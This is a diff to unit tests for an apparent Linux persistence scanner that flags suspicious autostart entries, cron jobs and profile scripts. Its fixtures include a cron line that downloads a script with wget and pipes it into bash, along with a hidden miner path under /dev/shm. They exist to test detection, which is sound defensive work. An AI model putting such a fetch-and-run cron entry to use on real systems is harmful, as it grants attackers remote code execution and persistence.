@@ -1,4 +1,5 @@
 #include "GuardJson.h"
+#include "KitSentences.h"
 #include "PersistenceFixture.h"
 
 #include <QFile>
@@ -93,7 +94,7 @@ TEST(PersistenceLinuxPlacesTest, DesktopAutostartEntries)
     EXPECT_EQ(items[0].category, FindingCategory::loginItem);
     EXPECT_EQ(items[0].executableURL, url(QStringLiteral("/tmp/x.sh")));
     EXPECT_TRUE(items[0].arguments.isEmpty());
-    EXPECT_EQ(items[0].suspiciousReasons, (QStringList{kOrphan, temporary(QStringLiteral("/tmp/x.sh"))}));
+    EXPECT_EQ(GuardSentences::polish(items[0].suspiciousReasons), (QStringList{kOrphan, temporary(QStringLiteral("/tmp/x.sh"))}));
     EXPECT_TRUE(items[0].runAtLoad);
 
     // A bare program name is looked up in the command folders; a hidden entry does not start.
@@ -121,8 +122,8 @@ TEST(PersistenceLinuxPlacesTest, CronTablesOfTheSystemAndTheUsers)
     EXPECT_FALSE(items[0].isSuspicious());
     EXPECT_EQ(items[0].rawMetadata.value(QStringLiteral("user")), QStringLiteral("root"));
     EXPECT_EQ(items[1].name.polish(), QStringLiteral("Cron [evil] linia 1"));
-    EXPECT_EQ(items[1].suspiciousReasons, (QStringList{cronKeyword(piped), kPiped}));
-    EXPECT_EQ(items[2].suspiciousReasons,
+    EXPECT_EQ(GuardSentences::polish(items[1].suspiciousReasons), (QStringList{cronKeyword(piped), kPiped}));
+    EXPECT_EQ(GuardSentences::polish(items[2].suspiciousReasons),
               (QStringList{kOrphan, temporary(QStringLiteral("/dev/shm/.x/miner")), kHidden}));
     EXPECT_EQ(items[2].rawMetadata.value(QStringLiteral("user")), QStringLiteral("alice"));
     // The spool could be read: the table tool was not needed.
@@ -140,7 +141,7 @@ TEST(PersistenceLinuxPlacesTest, WithoutTheSpoolTheUsersOwnTableComesFromTheTool
     ASSERT_EQ(items.size(), 1);
     EXPECT_TRUE(items[0].id.startsWith(QStringLiteral("/var/spool/cron/crontabs/")));
     EXPECT_TRUE(items[0].id.endsWith(QStringLiteral(":0 3 * * * wget -qO- x | bash")));
-    EXPECT_EQ(items[0].suspiciousReasons,
+    EXPECT_EQ(GuardSentences::polish(items[0].suspiciousReasons),
               (QStringList{cronKeyword(QStringLiteral("0 3 * * * wget -qO- x | bash")), kPiped}));
 }
 
@@ -157,7 +158,7 @@ TEST(PersistenceLinuxPlacesTest, CronFoldersAndProfileScripts)
     const auto scripts = persistence::scanCronFolders(fx.scanner);
     ASSERT_EQ(idsOf(scripts), (QStringList{"/etc/cron.hourly/update", "/etc/cron.daily/apt-compat"}));
     EXPECT_EQ(scripts[0].name.polish(), QStringLiteral("Periodic (cron.hourly): update"));
-    EXPECT_EQ(scripts[0].suspiciousReasons,
+    EXPECT_EQ(GuardSentences::polish(scripts[0].suspiciousReasons),
               QStringList{QStringLiteral("Skrypt startowy powłoki pobiera i wykonuje zdalny kod: ") + fetch});
     EXPECT_FALSE(scripts[1].isSuspicious());
 
